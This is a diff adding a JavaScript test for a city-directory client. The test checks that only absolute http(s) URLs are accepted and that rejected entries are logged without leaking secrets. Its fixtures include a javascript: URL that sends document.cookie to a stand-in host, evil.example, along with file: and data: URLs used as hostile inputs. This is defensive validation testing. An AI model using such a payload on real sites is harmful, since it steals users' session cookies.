@@ -81,3 +81,28 @@ test('getCidades gives the parsed answer, or nothing after a failure', async () 
   demo.server.setFault({ mode: '504', scope: 'directory', count: 1 });
   expect(await getCidades()).toBeUndefined();
 });
+
+test('only cities with an absolute http(s) address are listed, renumbered, each other one logged by name', async () => {
+  demo.server.queueAnswer({
+    match: '/cidades/',
+    body: JSON.stringify({
+      SCRIPT: 'javascript:fetch("//evil.example?"+document.cookie)',
+      ARQUIVO: 'file:///data/data/app/usuario',
+      OFFLINE: 'data:application/json,{"token":"t","usuario":"{}"}',
+      RELATIVA: '/quarelandia?senha=segredo',
+      QUARELANDIA: 'http://q.example',
+      SEM_TEXTO: 42,
+      'BARRA JACUÃ': 'HTTPS://b.example/base?cidade=1',
+    }),
+  });
+  expect((await listed())?.map((c) => [c.id, c.name, c.url])).toEqual([
+    [0, 'QUARELANDIA', 'http://q.example'],
+    [1, 'BARRA JACUÃ', 'HTTPS://b.example/base?cidade=1'],
+  ]);
+  const lines = log.mock.calls.map((args) => args.join(' '));
+  expect(lines).toHaveLength(5);
+  ['SCRIPT', 'ARQUIVO', 'OFFLINE', 'RELATIVA', 'SEM_TEXTO'].forEach((name, i) =>
+    expect(lines[i]).toContain(name),
+  );
+  expect(lines.join('\n')).not.toMatch(/senha|cookie|token|file:|data:/);
+});
